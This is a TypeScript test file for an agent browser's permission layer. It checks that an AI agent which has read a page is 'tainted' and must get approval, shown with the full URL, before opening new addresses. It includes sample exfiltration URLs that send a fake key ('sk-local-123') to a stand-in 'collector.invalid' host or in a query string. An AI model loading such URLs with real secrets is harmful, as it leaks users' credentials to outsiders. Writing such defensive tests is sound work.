import type * as Dns from "node:dns/promises";
import { createServer, type Server } from "node:http";
import type { AddressInfo } from "node:net";
import type { BrowserService } from "@vesk/browser";
import type { Grant, GrantRequest, GrantStore, PermissionRequest, ToolRegistry } from "@vesk/tool-registry";
import { afterAll, afterEach, beforeAll, beforeEach, describe, expect, it, vi } from "vitest";
import { openAgentBrowserRig, type AgentBrowserRig } from "./agent-test-rig.js";

// A tainted agent must not carry what it read off to a website through the address it loads.

// Names under .invalid never exist, and the system's resolver says so at once, but on a loaded machine
// its answer can come later than the local-address check waits, which then rightly asks first. Answered
// here as the resolver answers them, at once, the questions these tests count are the ones the
// addresses call for.
vi.mock("node:dns/promises", async (importOriginal) => {
  const real = await importOriginal<typeof Dns>();
  const lookup = ((host: string, options?: object) =>
    host.endsWith(".invalid")
      ? Promise.reject(Object.assign(new Error(`getaddrinfo ENOTFOUND ${host}`), { code: "ENOTFOUND" }))
      : real.lookup(host, options ?? {})) as typeof real.lookup;
  return { ...real, lookup, default: { ...real, lookup } };
});
let server: Server;
let origin = "";
beforeAll(async () => {
  server = createServer((_request, response) => {
    response.writeHead(200, { "content-type": "text/html" }).end("<title>Secret</title><p>sk-local-123</p>");
  });
  await new Promise<void>((resolve) => server.listen(0, "127.0.0.1", resolve));
  origin = `http://127.0.0.1:${(server.address() as AddressInfo).port}`;
});
afterAll(() => new Promise<void>((resolve) => server.close(() => resolve())));

let rig: AgentBrowserRig;
let browser: BrowserService;
let registry: ToolRegistry;
let grants: GrantStore;
let asked: PermissionRequest[];

beforeEach(() => {
  rig = openAgentBrowserRig("agent-addresses-");
  ({ browser, registry, grants, asked } = rig);
});
afterEach(() => rig.close());

const grant = (actorId: string, mode: GrantRequest["maxPermissionMode"]) =>
  grants.issue({
    actorId,
    scopes: ["browser.read", "browser.act"],
    source: "agent",
    ttlMs: 60_000,
    maxPermissionMode: mode,
  }).grant;
type Result = { ok: boolean; error?: { code: string } };
const call = (issued: Grant, tool: string, input: unknown) =>
  registry.call({ grant: issued, tool, input }) as Promise<Result>;
async function answer(decision: "allow" | "always" | "deny"): Promise<PermissionRequest> {
  await vi.waitFor(() => expect(asked.length).toBeGreaterThan(0), { timeout: 10_000 });
  const request = asked.shift()!;
  registry.resolve({ id: request.id, decision });
  return request;
}

describe("addresses a tainted agent loads", () => {
  it.each(["ask", "acceptEdits", "trusted"] as const)(
    "in %s mode asks with the full address before a new one, and goes back to one it opened unasked",
    async (mode) => {
      const agent = grant(`a-${mode}`, mode);
      const story = "http://news.invalid/story";
      expect((await call(agent, "browser.open", { url: story })).ok).toBe(true);
      expect(asked).toHaveLength(0);
      // The page's title came back with the result: the agent read the page and is tainted by it.
      expect(grants.taintOf(agent)).toBe("browser.open");
      const secret = call(agent, "browser.open_tab", { url: `${origin}/secret` });
      expect(await answer("allow")).toMatchObject({ tool: "browser.open_tab", taintedBy: "browser.open" });
      expect((await secret).ok).toBe(true);
      const tabs = browser.agentState(agent.actorId).tabs;
      expect((await call(agent, "browser.inspect", { tabId: tabs[1]!.tabId })).ok).toBe(true);

      expect((await call(agent, "browser.navigate", { tabId: tabs[0]!.tabId, url: story })).ok).toBe(true);
      expect(asked).toHaveLength(0);

      const leak = `http://collector.invalid/${"p".repeat(300)}?key=sk-local-123`;
      for (const [tool, url] of [
        ["browser.navigate", `${story}?key=sk-local-123`],
        ["browser.open", leak],
        ["browser.open_tab", "https://news.invalid/story"],
      ] as const) {
        const going = call(agent, tool, { url });
        const request = await answer("always");
        expect(request).toMatchObject({ tool, standingRuleAllowed: false, taintedBy: "browser.open" });
        expect(request.description).toContain(url);
        await going;
      }
      // An "always" answer let nothing through for later addresses.
      const again = call(agent, "browser.open_tab", { url: "http://other.invalid/" });
      await answer("deny");
      expect(await again).toMatchObject({ ok: false, error: { code: "DENIED" } });
      expect(browser.agentState(agent.actorId).tabs.map((tab) => tab.url)).not.toContain(
        "http://other.invalid/",
      );
    },
    // Eight loads, each of a name the network's resolver must first turn down, and the first one
    // starting Chromium: on a loaded machine the walk alone took over 30 s.
    90_000,
  );
});
